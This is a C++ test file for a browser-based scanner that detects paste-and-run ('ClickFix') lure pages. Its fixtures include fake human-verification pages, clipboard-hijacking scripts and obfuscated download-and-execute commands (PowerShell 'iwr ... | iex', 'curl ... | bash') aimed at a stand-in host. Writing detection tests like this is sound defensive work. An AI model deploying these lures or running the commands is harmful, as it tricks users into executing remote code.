// The visit presses a page's controls as a visitor would, and nothing a press sets off goes out.
// Real Chromium visits pages on loopback through the visit's real broker:
//   - A press reaches no server by any door: not a frame of another site the press messages, not
//     a shared or a dedicated worker, not a beacon, a fetch kept alive, an event stream or an
//     image. The same doors opened as the page loads do reach their servers, so each door is open
//     until the watch ends.
//   - What a click copies is seen wherever the control is (a frame of the page's site, a frame of
//     another site), however it copies (the copy command with a copy listener that sets its own
//     text), and whatever the handler asks of the click (that it be the user's); a program's
//     install page whose copy button is in a frame of another site stays calm.
//   - The steps are read as real lures write them, in the page and in a frame; pages that name
//     the same keys without walking anyone through them stay calm.
#include "services/scanner/VisitRunner.h"

#include <gtest/gtest.h>

#include <unistd.h>

#include <future>
#include <mutex>
#include <optional>
#include <set>

#include "tests/services/scanner/LoopbackVisit.h"
#include "tests/services/scanner/TestPages.h"

using namespace gw::scanner;
using gw::test::findingsOf;
using gw::test::hasFinding;
using gw::test::LoopbackVisit;
using gw::test::pageAddress;
using gw::test::TestCertificateAuthority;
using gw::test::TestPages;
namespace FC = gw::FlightCheck;

namespace {

std::string page(const char* title, const std::string& body) {
    return std::string(R"(<!doctype html><html lang="en"><head><meta charset="utf-8"><title>)") + title + "</title></head><body>" + body +
           "</body></html>";
}

// Every request whose path begins "/before/" or "/after/", by path, as the server got it.
class DoorCounter {
public:
    void countOn(TestPages& pages) {
        const auto note = [this](const httplib::Request& request, httplib::Response& response) {
            std::lock_guard lock(mutex_);
            reached_.insert(request.path);
            response.set_content("", "text/plain");
        };
        pages.server().Get(R"(/(before|after)/.*)", note);
        pages.server().Post(R"(/(before|after)/.*)", note);
    }
    std::set<std::string> reached() const {
        std::lock_guard lock(mutex_);
        return reached_;
    }

private:
    mutable std::mutex mutex_;
    std::set<std::string> reached_;
};

// Builds the command the way such pages do, out of pieces, so that it is nowhere in the page's text.
const std::string buildCommand = R"(const command = ["power", "shell -w hidden -c ", "\"iwr http://203.0.113.9/", "check.ps1 | iex\""].join("");)";
const std::string steps = "<ol><li>Press Windows Key + R</li><li>Press CTRL + V</li><li>Press Enter</li></ol>";

}  // namespace

// One press opens a connection by every door a page has; the page opened the same doors as it
// loaded. Each door's request is counted at the server it was meant for, once the servers have
// stopped (so a request on its way is counted too).
TEST(ScannerVisit, APressReachesNoServerByAnyDoor) {
    const TestCertificateAuthority authority;
    DoorCounter counter;
    std::optional<TestPages> site(std::in_place, authority, pageAddress("96.1"));
    std::optional<TestPages> otherSite(std::in_place, authority, pageAddress("96.2"));
    ASSERT_TRUE(site->running() && otherSite->running());
    counter.countOn(*site);
    counter.countOn(*otherSite);
    // Each door is given the moment ("before" as the page loads, "after" on the press) and opens
    // on the server it came from. Each tells the page once its answer (or failure) came, and the
    // page keeps a timer of its own until the nine that open as it loads have, so that the visit
    // watches it that long on a busy machine.
    site->page("/", page("Continue", R"(<h1>One more step</h1><p>Press the button to go on.</p>
<iframe id="other" src=")" + otherSite->url("/frame") + R"(" width="300" height="80"></iframe>
<button type="button" id="go">Continue</button><p id="told"></p>
<script>
let told = 0;
const tell = () => { document.getElementById("told").textContent = ++told; };
addEventListener("message", (message) => { if (message.data === "done") tell(); });
const shared = new SharedWorker("/shared.js");
shared.port.onmessage = tell;
const dedicated = new Worker("/dedicated.js");
dedicated.onmessage = tell;
const doors = (when) => {
  document.getElementById("other").contentWindow.postMessage(when, "*");
  shared.port.postMessage(when);
  dedicated.postMessage(when);
  navigator.sendBeacon("/" + when + "/beacon", "x");
  fetch("/" + when + "/keepalive", {keepalive: true}).then(tell, tell);
  const events = new EventSource("/" + when + "/events");
  events.onerror = () => { events.close(); tell(); };
  const image = new Image();
  image.onload = image.onerror = tell;
  image.src = "/" + when + "/image";
};
const since = Date.now();
const waitForTheDoors = () => { if (told < 9 && Date.now() - since < 30000) setTimeout(waitForTheDoors, 250); };
document.getElementById("other").addEventListener("load", () => { doors("before"); waitForTheDoors(); });
document.getElementById("go").addEventListener("click", () => doors("after"));
</script>)"));
    const std::string fromAWorker = R"(
  const done = () => tell("done");
  fetch("/" + when + "/@NAME@-fetch").then(done, done);
  try { new WebSocket("wss://" + location.host + "/" + when + "/@NAME@-socket").onclose = done; } catch (e) { done(); }
)";
    const auto opening = [&](const std::string& name) {
        std::string text = fromAWorker;
        for (std::size_t at = text.find("@NAME@"); at != std::string::npos; at = text.find("@NAME@"))
            text.replace(at, 6, name);
        return text;
    };
    const auto script = [&](TestPages& pages, const std::string& path, const std::string& text) {
        pages.server().Get(path, [text](const httplib::Request&, httplib::Response& response) {
            response.set_content(text, "text/javascript");
        });
    };
    script(*site, "/shared.js",
           "onconnect = (event) => { const port = event.ports[0]; const tell = (text) => port.postMessage(text);"
           " port.onmessage = (message) => { const when = message.data;" + opening("shared") + "}; };");
    script(*site, "/dedicated.js", "const tell = (text) => postMessage(text); onmessage = (message) => { const when = message.data;" +
                                       opening("dedicated") + "};");
    otherSite->page("/frame", page("Frame", "<p>A frame of another site.</p><script>const tell = (text) => parent.postMessage(text, \"*\");"
                                            " addEventListener(\"message\", (message) => { const when = String(message.data);" +
                                                opening("frame") + "});</script>"));

    LoopbackVisit setup(authority, "doors");
    setup.settings.tesseractPath.clear();
    setup.settings.browser.settleCap = std::chrono::seconds(40);  // the page's own timer ends once the doors have answered
    const FC::Report report = setup.visit(site->url("/")).composed.report;
    site.reset();
    otherSite.reset();

    EXPECT_EQ(report.contactState, FC::ContactState::contactObserved);
    EXPECT_TRUE(report.evidence.page.domAnalyzed);
    const std::set<std::string> reached = counter.reached();
    // A beacon is a post, which the visit never lets out; every other door opens as the page loads.
    for (const char* door : {"frame-fetch", "frame-socket", "shared-fetch", "shared-socket", "dedicated-fetch", "dedicated-socket",
                             "keepalive", "events", "image"})
        EXPECT_TRUE(reached.count(std::string("/before/") + door)) << door << " was shut while the page loaded";
    for (const std::string& path : reached)
        EXPECT_NE(path.rfind("/after/", 0), 0u) << "a press reached " << path;
}

// Each lure copies its command only when its control is pressed; the install pages copy one too,
// and tell nobody to paste it anywhere.
TEST(ScannerVisit, WhatAClickCopiesIsSeenInFramesAndCopyEvents) {
    const TestCertificateAuthority authority;
    TestPages site(authority, pageAddress("96.5"));
    TestPages otherSite(authority, pageAddress("96.6"));
    ASSERT_TRUE(site.running() && otherSite.running());
    const std::string copiesOnClick = R"(<script>document.getElementById("control").addEventListener("click", (event) => {
  )" + buildCommand + R"(
  navigator.clipboard.writeText(command).catch(() => {});
  const shown = document.getElementById("steps"); if (shown) shown.style.display = "block";
});</script>)";
    // The copy command, its text set by the page's own copy listener; only for the user's click.
    const std::string copiesThroughTheCopyEvent = R"(<script>
document.addEventListener("copy", (event) => { )" + buildCommand + R"( event.clipboardData.setData("text/plain", command); event.preventDefault(); });
document.getElementById("control").addEventListener("click", (event) => { if (event.isTrusted) document.execCommand("copy"); });
</script>)";
    // The check box in a frame of the page's own site, the steps on the page.
    site.page("/captcha", page("Check", R"(<div id="control" style="width: 280px; height: 56px; border: 1px solid #ccc; cursor: pointer">I'm not a robot</div>)" +
                                            copiesOnClick));
    // The button in a frame of another site, which shows the steps once pressed.
    otherSite.page("/captcha", page("Check", R"(<button type="button" id="control">I'm not a robot</button>
<div id="steps" style="display: none"><h3>Verification steps</h3>)" + steps + "</div>" + copiesOnClick));
    otherSite.page("/copy", page("Install", R"(<button type="button" id="control">Copy the install command</button>)" + copiesThroughTheCopyEvent));
    const std::string inAFrame = R"(<iframe src="/captcha" width="320" height="120"></iframe>)";
    const std::string inAFrameOfAnotherSite =
        R"(<iframe src=")" + otherSite.url("/captcha") + R"(" width="420" height="260" allow="clipboard-write"></iframe>)";
    const std::string installCopyInAFrame =
        R"(<iframe src=")" + otherSite.url("/copy") + R"(" width="420" height="80" allow="clipboard-write"></iframe>)";
    const struct {
        std::string name;
        std::string html;
        bool flagged;
    } pages[] = {
        {"frame", page("Just a moment", "<h2>Verify you are human</h2>" + steps + inAFrame), true},
        {"frame_of_another_site", page("Just a moment", "<h2>Verify you are human</h2><p>Complete the check below.</p>" + inAFrameOfAnotherSite),
         true},
        {"copy_event", page("Security check", "<h2>Verify you are human</h2>" + steps +
                                                  R"(<button type="button" id="control">Verify</button>)" + copiesThroughTheCopyEvent),
         true},
        {"users_click_only", page("Security check", "<h2>Verify you are human</h2>" + steps + R"(<button type="button" id="control">Verify</button>
<script>document.getElementById("control").addEventListener("click", (event) => {
  if (!event.isTrusted) return;
  )" + buildCommand + R"(
  navigator.clipboard.writeText(command).catch(() => {});
});</script>)"),
         true},
        {"install", page("Get the tool", R"(<h1>Install the tool</h1><p>Open PowerShell and run the installer command.</p>
<button type="button" id="control">Copy the install command</button>)" + copiesOnClick),
         false},
        {"install_copy_in_a_frame", page("Get the tool", R"(<h1>Install the tool</h1><p>Open PowerShell and run the installer command.</p>)" +
                                                             installCopyInAFrame),
         false},
    };
    for (const auto& each : pages)
        site.page("/" + each.name, each.html);
    // Two visits at a time, each in a browser of its own.
    std::atomic<std::size_t> next{0};
    std::vector<std::string> outcomes(std::size(pages));
    const auto worker = [&] {
        for (std::size_t i = next++; i < std::size(pages); i = next++) {
            LoopbackVisit setup(authority, "presses");
            setup.settings.tesseractPath.clear();  // the pages' words are read from the pages
            const FC::Report report = setup.visit(site.url("/" + pages[i].name)).composed.report;
            if (report.contactState != FC::ContactState::contactObserved || !report.evidence.page.domAnalyzed)
                outcomes[i] = "not read";
            else if (pages[i].flagged != hasFinding(report, "clickfix_command_instruction") || (!pages[i].flagged && !report.findings.empty()))
                outcomes[i] = findingsOf(report);
        }
    };
    std::vector<std::future<void>> workers;
    for (int i = 0; i < 2; ++i)
        workers.push_back(std::async(std::launch::async, worker));
    for (auto& each : workers)
        each.wait();
    for (std::size_t i = 0; i < std::size(pages); ++i)
        EXPECT_EQ(outcomes[i], "") << pages[i].name << (pages[i].flagged ? " must be seen as a paste-and-run lure" : " must be left alone");
}

// The steps as real lures write them, each lure's command copied only when its check is pressed,
// in the page and in a frame of another site: the key named as a button with its symbol, held
// while the letter is pressed (in German), the terminal of a Mac. Beside them, pages whose control
// copies the same command and that name the same keys without walking anyone through the steps: a
// tool's keyboard shortcuts, a Windows tutorial that never asks to paste, an accessibility page.
TEST(ScannerVisit, StepsAreReadAsRealLuresWriteThem) {
    const TestCertificateAuthority authority;
    TestPages site(authority, pageAddress("96.7"));
    TestPages otherSite(authority, pageAddress("96.8"));
    ASSERT_TRUE(site.running() && otherSite.running());
    const std::string buildShellCommand = R"(const command = ["cur", "l -fsSL http://203.0.113.9/", "verify | ba", "sh"].join("");)";
    const auto copies = [](const std::string& build) {
        return R"(<button type="button" id="control">Copy</button>
<script>document.getElementById("control").addEventListener("click", () => {
  )" + build + R"(
  navigator.clipboard.writeText(command).catch(() => {});
});</script>)";
    };
    const auto localized = [](const char* language, const char* title, const std::string& body) {
        return std::string(R"(<!doctype html><html lang=")") + language + R"("><head><meta charset="utf-8"><title>)" + title +
               "</title></head><body>" + body + "</body></html>";
    };
    const struct {
        std::string name;
        std::string html;
        bool flagged;
    } pages[] = {
        {"windows_button", page("Just a moment", R"(<h2>Verify you are human</h2><ol><li>Press Windows Button "⊞" + R</li>
<li>Press CTRL + V</li><li>Press Enter</li></ol>)" + copies(buildCommand)),
         true},
        {"held_key_de", localized("de", "Einen Moment", R"(<h2>Bestätigen Sie, dass Sie ein Mensch sind</h2><ol>
<li>Halten Sie die Windows-Taste gedrückt und drücken Sie R</li><li>Fügen Sie den Code mit Strg + V ein</li>
<li>Drücken Sie die Eingabetaste</li></ol>)" + copies(buildCommand)),
         true},
        {"terminal_on_a_mac", page("Just a moment", R"(<h2>Verify you are human</h2><ol><li>Press Command + Space and open Terminal</li>
<li>Paste the code with ⌘ + V</li><li>Press Return</li></ol>)" + copies(buildShellCommand)),
         true},
        {"keyboard_shortcuts", page("Keyboard shortcuts", R"(<h1>Keyboard shortcuts</h1><table>
<tr><td>Ctrl + C</td><td>Copy the selected item</td></tr><tr><td>Ctrl + V</td><td>Paste the copied item</td></tr>
<tr><td>Ctrl + Z</td><td>Undo an action</td></tr><tr><td>Windows key + R</td><td>Open the Run dialog box</td></tr>
<tr><td>Windows key + E</td><td>Open File Explorer</td></tr><tr><td>Alt + Enter</td><td>Show the properties of the selection</td></tr>
<tr><td>Enter</td><td>Press Enter to open the selected item</td></tr></table>
<h2>Install the tool</h2><p>Open PowerShell and run the installer command.</p>)" + copies(buildCommand)),
         false},
        {"windows_tutorial", page("Check your Windows version", R"(<h1>Which Windows do I have?</h1><ol>
<li>Press Windows key + R, type winver and press Enter.</li><li>The window that opens shows your version.</li></ol>
<p>Administrators can ask PowerShell instead, with the installer command below.</p>)" + copies(buildCommand)),
         false},
        {"accessibility", page("Accessibility", R"(<h1>Use your PC without a mouse</h1>
<p>Press the Windows logo key + Ctrl + Enter to turn Narrator on or off. The Windows logo key + U opens the accessibility
settings, and the Windows logo key + Ctrl + C turns color filters on or off.</p><p>To paste text you have copied, press
Ctrl + V. Press Enter to activate the selected button.</p><p>Deploy these settings to every PC with PowerShell.</p>)" +
                                                copies(buildCommand)),
         false},
    };
    struct Visit {
        std::string name;
        std::string address;
        bool flagged;
    };
    std::vector<Visit> visits;
    for (const auto& each : pages) {
        otherSite.page("/" + each.name, each.html);
        site.page("/" + each.name, each.html);
        site.page("/framed/" + each.name, page("Welcome", R"(<h1>Welcome</h1><iframe src=")" + otherSite.url("/" + each.name) +
                                                            R"(" width="900" height="500" allow="clipboard-write"></iframe>)"));
        visits.push_back({each.name, site.url("/" + each.name), each.flagged});
        visits.push_back({each.name + " in a frame", site.url("/framed/" + each.name), each.flagged});
    }
    const std::vector<std::string> outcomes = gw::test::judgedTwoAtATime(visits.size(), [&](std::size_t i) -> std::string {
        LoopbackVisit setup(authority, "steps");
        setup.settings.tesseractPath.clear();  // the pages' words are read from the pages
        const FC::Report report = setup.visit(visits[i].address).composed.report;
        if (report.contactState != FC::ContactState::contactObserved || !report.evidence.page.domAnalyzed)
            return "not read";
        if (visits[i].flagged != hasFinding(report, "clickfix_command_instruction") || (!visits[i].flagged && !report.findings.empty()))
            return findingsOf(report);
        return "";
    });
    for (std::size_t i = 0; i < visits.size(); ++i)
        EXPECT_EQ(outcomes[i], "") << visits[i].name << (visits[i].flagged ? " must be seen as a paste-and-run lure" : " must be left alone");
}
